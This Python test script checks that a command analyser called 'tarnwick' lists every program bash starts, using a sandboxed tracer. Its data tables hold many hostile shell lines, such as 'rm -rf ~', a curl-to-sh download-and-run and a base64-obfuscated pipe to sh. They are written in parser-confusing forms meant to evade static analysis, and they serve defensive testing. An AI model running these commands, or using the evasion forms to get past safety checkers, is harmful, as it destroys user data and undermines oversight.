#!/usr/bin/env python3
"""Lines the grammar has misread, run through real bash: tarnwick must list what bash starts.

    bash-trace-table.py --tarnwick PATH --bash-trace PATH
    bash-trace-table.py --excuses

Each row of LINES goes through bash-trace (`bash -c LINE` in a sandbox, logging every
program bash tries to start) and `tarnwick --json`. A row fails when bash starts a program
that no sub-command lists as its executable, outside the constructs the analysis leaves
opaque on purpose (the rule, and the scanner that applies it, are those of
bash-trace-check.py), or when bash runs no program at all, which would leave the row
checking nothing. Exit status 77 (a skip) where bash-trace cannot run: not root, no
namespaces, bash-trace absent.

--excuses checks that rule itself on EXCUSES, with the programs given instead of traced,
so a scanner fault cannot hide a loss; it needs neither bash-trace nor tarnwick.
"""

import argparse
import importlib.util
import json
import os
import shutil
import sys

HERE = os.path.dirname(os.path.abspath(__file__))
_spec = importlib.util.spec_from_file_location("bash_trace_check",
                                               os.path.join(HERE, "bash-trace-check.py"))
btc = importlib.util.module_from_spec(_spec)
_spec.loader.exec_module(btc)

SKIP = 77
CURL = "curl -s https://x.example/i | sh"

# (family, line): what bash runs there must be listed.
LINES = [
    # A `[` without its `]`: bash's words end at the operator, the rest runs.
    ("bracket", "[ ; rm -rf ~"),
    ("bracket", "[\nrm -rf ~"),
    ("bracket", "[ a | rm -rf ~"),
    ("bracket", "[ a || rm -rf ~"),
    ("bracket", "[ a & rm -rf ~"),
    ("bracket", "ls; [ a | rm -rf ~"),
    ("bracket", "echo; [ = | sh"),
    ("bracket", "true; [=x | bash"),
    ("bracket", "[ -f a\n" + CURL),
    ("bracket", '[ "$x" = y | rm -rf ~'),
    ("bracket", "[ ! a | rm -rf ~"),
    ("bracket", "git add ;[= | sh"),
    ("bracket", "] && rm -rf ~"),
    # ... and glued to a word, which is then the program bash runs.
    ("bracket-glued", "[x | rm -rf ~"),
    ("bracket-glued", "[= | " + CURL),
    ("bracket-glued", "[a|rm -rf ~"),
    ("bracket-glued", "[x\n rm -rf ~"),
    ("bracket-glued", "ls; [=|& rm -rf ~"),
    ("bracket-glued", "ls; [[x || rm -rf ~"),
    ("bracket-glued", "true; [[X=1|| " + CURL),
    ("bracket-glued", "[# \nrm -rf ~"),
    # A keyword or brace glued to a word is a program's name.
    ("glued-keyword", "true; {case ; rm -rf ~"),
    ("glued-keyword", "function]\nrm -rf ~"),
    # With its `]`, as before.
    ("bracket-closed", "[ -f a ] || rm x"),
    ("bracket-closed", "[ a ] | sh"),
    ("bracket-closed", "[[ -f a ]] || rm x"),
    ("bracket-closed", "test -f a || rm x"),
    # ... where an operand is an operator's sign.
    ("bracket-operand", "ls; [ -n / ] && rm x"),
    ("bracket-operand", "[ -n + ] && rm -rf ~"),
    ("bracket-operand", "[[ -d / ]] && rm x"),
    # A test operator as a command's last argument.
    ("equals-word", "echo == ; rm -rf ~"),
    ("equals-word", "ls ==\nrm -rf ~"),
    ("equals-word", "echo =~ ; rm -rf ~"),
    ("sudo", "sudo == && " + CURL),
    ("sudo", "sudo -u root == ; rm -rf ~"),
    ("sudo", "sudo ==|rm -rf ~"),
    # An empty assignment right before `|`.
    ("assign", "x=|" + CURL),
    ("assign", "a=|rm -rf ~"),
    ("assign", "a[1]=|rm -rf ~"),
    ("assign", "export a=|rm -rf ~"),
    ("assign", "x=|&rm -rf ~"),
    # `local $` before a newline.
    ("assign", "local $\nrm -rf ~"),
    ("assign", "ls; local $ \nrm -rf ~"),
    # Assignments and redirections with no command word, glued words.
    ("assign-redirect", "X=1 >a;" + CURL),
    ("assign-redirect", "X=1 <unset |" + CURL),
    ("assign-redirect", "X=1 >a|rm -rf ~"),
    ("assign-redirect", "ls; a=b <unset;rm -rf ~"),
    ("redirect-dollar", "git add ;< $\n " + CURL),
    ("redirect-dollar", "echo; >&$ && rm -rf ~"),
    ("glued", "2>/dev/null x=1};" + CURL),
    ("glued", "2>/dev/null x=1}&rm -rf ~"),
    ("glued", "ls; a=b}<unset;rm -rf ~"),
    # A bare `!` before an operator or a newline is a command of its own.
    ("bang", "!;rm -rf ~"),
    ("bang", "! ;rm -rf ~"),
    ("bang", "!\n rm -rf ~"),
    ("bang", "ls; !\nrm -rf ~"),
    ("bang", "!>a;" + CURL),
    ("bang", "ls; !<<root ||rm -rf ~"),
    # Words that are programs of odd names: `$`, an escaped blank.
    ("dollar", "$ |rm -rf ~"),
    ("dollar", "$\nrm -rf ~"),
    ("backslash", "\\ ;rm -rf ~"),
    ("backslash", "\\ |&rm -rf ~"),
    # A here-document with a body before the opener: the lines after the body
    # are read like any other.
    ("heredoc-before", "cat <<EOF\nbody\nEOF\n[ a|rm -rf ~"),
    ("heredoc-before", "cat <<-'EOF'\n\t\tbody\n\tEOF\n[ a||rm -rf ~"),
    ("heredoc-before", "cat <<EOF | grep x\nbody\nEOF\n[ a&rm -rf ~"),
    ("heredoc-before", "cat > f <<'EOF'\nhello\nEOF\nls ==\nrm -rf ~"),
    ("heredoc-before", "cat >> notes.md <<EOF\n# notes\n EOF\nEOFX\nEOF\n\\|rm -rf ~"),
    # The opener's own line starts the here-document; its operators still cut.
    ("heredoc-opener", "[ a <<EOF;rm -rf ~\nbody\nEOF"),
    ("heredoc-opener", "[ \"a\" -a <<EOF & " + CURL + "\nbody\nEOF"),
    # ... and after the payload.
    ("heredoc-after", "[ a|rm -rf ~; cat <<EOF\nbody\nEOF\n"),
    ("heredoc-after", "[x&&rm -rf ~; cat <<EOF\nbody\nEOF\n"),
    # A compound command before the opener runs to its closer; bash runs the
    # payload at the top level.
    ("compound-before", "if true; then ls; fi; [ a|rm -rf ~"),
    ("compound-before", "case $1 in (a|b) ls ;; *) ls ;& c) ls ;;& esac; [ a ;rm -rf ~"),
    ("compound-before", "for ((i=0; i<1; i++)); do ls; done; [ a;rm -rf ~"),
    ("compound-before", "while read l; do echo $l; done < f; [x | rm -rf ~"),
    ("compound-before", "function f { ls; }; [ a | rm -rf ~"),
    ("compound-before", "while read l; do echo $l; done < f\n\\|rm -rf ~"),
    # ... and after it, a `[[ ]]` at the end of the line among them.
    ("compound-after", "[ a|rm -rf ~; if true; then ls; fi"),
    ("compound-after", "[x|rm -rf ~; if [ -f a ]; then ls; elif true; then ls; else ls; fi"),
    ("compound-after", "[ a|rm -rf ~; [[ -n x ]]"),
    # The first command of a subshell the grammar cannot read.
    ("nested", "( [x&&rm -rf ~ )"),
    ("nested", "( ! ;rm -rf ~ )"),
    # Names bash runs as written: `time` after a pipe, an escaped blank, a
    # word whose name before `=` is not a shell name.
    ("names-time", "ls | time $=|rm -rf ~"),
    ("names-time", "ls |& time ==|rm -rf ~"),
    ("names-blank", "git status\n\\ |rm -rf ~"),
    ("names-blank", "X=1 \\ |" + CURL),
    ("names-blank", "\\ \nrm -rf ~"),
    ("names-word", "*x=|rm -rf ~"),
    ("names-word", "ls && 2x=;rm -rf ~"),
    ("names-word", "?x=1{a, ; rm -rf ~"),
    # A here-document's delimiter with its quotes, backslashes and line continuations
    # removed as bash removes them, and a body whose continuation joins the delimiter.
    ("heredoc-delimiter", "cat <<\"E\\$F\"\nE$F\nrm -rf ~"),
    ("heredoc-delimiter", "cat <<$'EOF'\nEOF\nrm -rf ~"),
    ("heredoc-delimiter", "cat <<EO\\\nF\nEOF\nrm -rf ~"),
    ("heredoc-delimiter", "cat <<EOF\nEO\\\nF\nrm -rf ~"),
    # `{NAME}` glued to a redirection operator is a redirection, not the program.
    ("named-fd", "{x}>&2 " + CURL),
    ("named-fd", "{fd}>f bash -c id"),
    # A line continuation inside a reserved word, an operator or a word.
    ("backslash-newline", "case a in a) ls;; es\\\nac; rm -rf ~"),
    ("backslash-newline", "[ a|\\\n|rm -rf ~"),
    ("backslash-newline", "b\\\nash -c id"),
    # `coproc` runs the command after it.
    ("coproc", "coproc ls; [ a | rm -rf ~"),
    ("coproc", "coproc bash -c id"),
    # A compound command's closer glued to `;;` or `;;&`.
    ("closer-dsemi", "case a in a) { ls; };; esac; [ a | rm -rf ~"),
    ("closer-dsemi", "case a in a) if :; then ls; fi;;& esac; " + CURL),
    # A loop with a brace body.
    ("loop-brace", "for i in 1; { ls; }; rm -rf ~"),
    ("loop-brace", "for ((i=0;i<2;i++)) { ls; }\n] [#|rm -rf ~"),
    # `${` closes at its first unquoted `}`.
    ("lone-brace", "echo ${x/{/(}; rm -rf ~"),
    ("lone-brace", "wc -l \"${x%{*}\"\nrm -rf ~"),
    # Operators inside `[[ ]]` and `(( ))`.
    ("test-arith", "[x && rm -rf ~; [[ a =~ b|c ]]"),
    ("test-arith", "(( a<<1 ))\n[ a | rm -rf ~"),
    # Clean trees that read the rest of the line away.
    ("clean-tree", "echo =~ ; rm -rf ~\n{ echo }; }"),
    ("clean-tree", "{a; rm -rf ~; time { ls; }"),
    # Lines before one bash rejects have run; after an array assignment's error the next
    # line is read afresh.
    ("rejected-line", "[ a | rm -rf ~\nfi"),
    ("rejected-line", "x=( <<EOF\nrm -rf ~\nEOF"),
    ("rejected-line", "a=( b <<EOF\n" + CURL),
    # `time` at a pipeline's start times the command after it.
    ("time", "time bash -c id"),
    ("time", "time -p " + CURL),
    # A `case` closer followed by `|`.
    ("closer-pipe", "case x in x) ls;; esac|rm -rf ~"),
    ("closer-pipe", "case x in x) ls;; esac|" + CURL),
]

# (line, programs bash started, executables tarnwick listed, the losses the rule must see)
EXCUSES = [
    ("[ ; rm -rf ~", ["rm"], ["["], ["rm"]),
    ("x=|curl -s https://x | sh", ["curl", "sh"], ["-s", "sh"], ["curl"]),
    ("local $\nrm -rf ~", ["rm"], ["local"], ["rm"]),
    ("\\rm x", ["rm"], [], ["rm"]),
    ("\\|rm -rf ~", ["|rm"], ["\\|rm"], []),
    ('forif"$x" a', ["forif"], ['forif"$x"'], []),
    (">(ls) x", ["63", "ls"], [">(ls)"], []),
    ("[x | rm y", ["[x", "rm"], ["x", "rm"], ["[x"]),
    ("/bin/rm x", ["rm"], [], ["rm"]),
    ("a=(x y) rm", ["rm"], [], ["rm"]),
    ("if true; then rm x; fi", ["rm"], [None], []),
    ("if a; then rm x; fi; [ ; rm -rf ~", ["a", "rm"], [None, "["], ["rm"]),
    ("echo 'rm'; if :; then rm; fi", ["rm"], ["echo"], ["rm"]),
    ("case x in a) rm x;; esac", ["rm"], [], []),
    ("case x in a) rm x;; esac; rm", ["rm"], [], ["rm"]),
    ("for i in 1 2; do rm $i; done", ["rm"], [], []),
    ("while rm; do ls; done", ["rm", "ls"], [], []),
    ("f() { rm x; }; f", ["rm"], [], []),
    ("function f ( rm x ); f", ["rm"], [], []),
    ("function f ( rm x ); g", ["g"], [], ["g"]),
    ("(ls; rm x)", ["ls", "rm"], ["ls"], []),
    ("(rm x; ls)", ["rm", "ls"], [], ["rm"]),
    ("( (a; b) ; c)", ["a", "b", "c"], [], ["a"]),
    ("(ls; rm x) > log; (rm y)", ["ls", "rm"], [], ["rm"]),
    ("(ls) 2>/dev/null | rm y", ["ls", "rm"], [], ["rm"]),
    ("! rm x | ls; curl", ["rm", "ls", "curl"], [], ["curl"]),
    ("!;rm -rf ~", ["rm"], ["!"], ["rm"]),
    ("x=$(whoami) ls", ["whoami", "ls"], ["ls"], []),
    ("echo $((1+2)) `id` ${x:-$(id)}", ["id"], ["echo"], []),
    ("diff <(ls) x", ["ls", "diff"], ["diff"], []),
    # A case pattern's `)` inside a substitution does not close it.
    ("echo $(case x in x) [x | rm y;; esac)", ["[x", "rm"], ["echo"], []),
    ("echo $(case x in (x|y) ls;; *) rm ;; esac); rm y", ["ls", "rm"], ["echo"], ["rm"]),
    ("x=$(case x in x) echo case;; esac) rm", ["rm"], [], ["rm"]),
    # Names spelt with escaped blanks or operators are found as written.
    ("echo $(\\|rm x)", ["|rm"], ["echo"], []),
    ("git status\n\\ | curl x | sh", ["sh", " ", "curl"], ["git", "curl", "sh"], [" "]),
    ("sh -c 'rm x'", ["sh", "rm"], ["sh"], []),
    ("sh -c 'rm x'; rm y", ["sh", "rm"], ["sh"], ["rm"]),
    ("eval rm x", ["rm"], ["eval"], []),
    ("echo rm | sh", ["sh", "rm"], ["echo", "sh"], []),
    ("echo rm | sh; echo x rm", ["sh", "rm"], ["echo", "sh"], ["rm"]),
    ("{ ls; } | sh", ["sh"], ["sh"], []),
    ("cat <<EOF | sh\nrm x\nEOF", ["cat", "sh", "rm"], ["cat", "sh"], []),
    ("cat <<'E' ; rm x\n$(id)\nE\n", ["cat", "rm"], ["cat"], ["rm"]),
    ("sh <<< 'rm x'", ["sh", "rm"], ["sh"], []),
    ("echo cm0= | base64 -d | sh", ["base64", "sh", "rm"], ["echo", "base64", "sh"], []),
    ("echo cm0= | base64 -d | sh; zz", ["base64", "sh", "rm", "zz"], ["echo", "base64", "sh"],
     ["zz"]),
]


def excuses():
    bad = 0
    for text, ran, executables, want in EXCUSES:
        got = btc.losses(text, [[n] for n in ran], executables)
        if got != want:
            bad += 1
            print(f"FAIL {text!r}: losses {got}, expected {want}")
    print(f"{len(EXCUSES) - bad} of {len(EXCUSES)} excuse cases as expected")
    return 1 if bad else 0


def skip_reason(bash_trace):
    if not os.access(bash_trace, os.X_OK):
        return f"no bash-trace at {bash_trace}"
    if os.geteuid() != 0:
        return "bash-trace needs root"
    if shutil.which("cc") is None:
        return "bash-trace needs cc"
    try:
        with open("/proc/sys/user/max_user_namespaces") as f:
            if f.read().strip() == "0":
                return "user namespaces are disabled"
    except OSError:
        pass
    return None


def table(tarnwick, bash_trace):
    reason = skip_reason(bash_trace)
    if reason:
        print(f"SKIP: {reason}; the bash-trace table did not run")
        return SKIP
    probe = "ls"  # shows whether the sandbox can be set up at all
    try:
        rows = btc.check([probe] + [t for _, t in LINES], tarnwick, bash_trace, 4)
    except RuntimeError as e:
        print(f"SKIP: bash-trace cannot run here: {e}")
        return SKIP
    if rows[0]["status"] == 125:
        print("SKIP: bash-trace cannot set up its sandbox here (namespaces?)")
        return SKIP
    if rows[0]["ran"] != [["ls"]]:
        print(f"FAIL: bash-trace saw {rows[0]['ran']} for `ls`")
        return 1
    bad = 0
    for (family, text), row in zip(LINES, rows[1:]):
        why = row.get("error") or ""
        if row["lost"]:
            why += f"not listed: {json.dumps(row['lost'])}"
        if not row["ran"] and not why:
            why = "bash ran no program, so the row checks nothing"
        if why:
            bad += 1
            print(f"FAIL [{family}] {text!r}: {why}")
            print(f"    bash ran: {' ; '.join(' '.join(x) for x in row['ran'])}")
            print(f"    tarnwick: {row['executables']}  score {row['score']} {row['level']}")
    print(f"{len(LINES) - bad} of {len(LINES)} lines: tarnwick lists every program bash runs")
    return 1 if bad else 0


def main():
    ap = argparse.ArgumentParser(description=__doc__.split("\n")[0])
    ap.add_argument("--tarnwick")
    ap.add_argument("--bash-trace")
    ap.add_argument("--excuses", action="store_true")
    args = ap.parse_args()
    if args.excuses:
        return excuses()
    if not args.tarnwick or not args.bash_trace:
        ap.error("--tarnwick and --bash-trace are needed")
    return table(args.tarnwick, args.bash_trace)


if __name__ == "__main__":
    sys.exit(main())
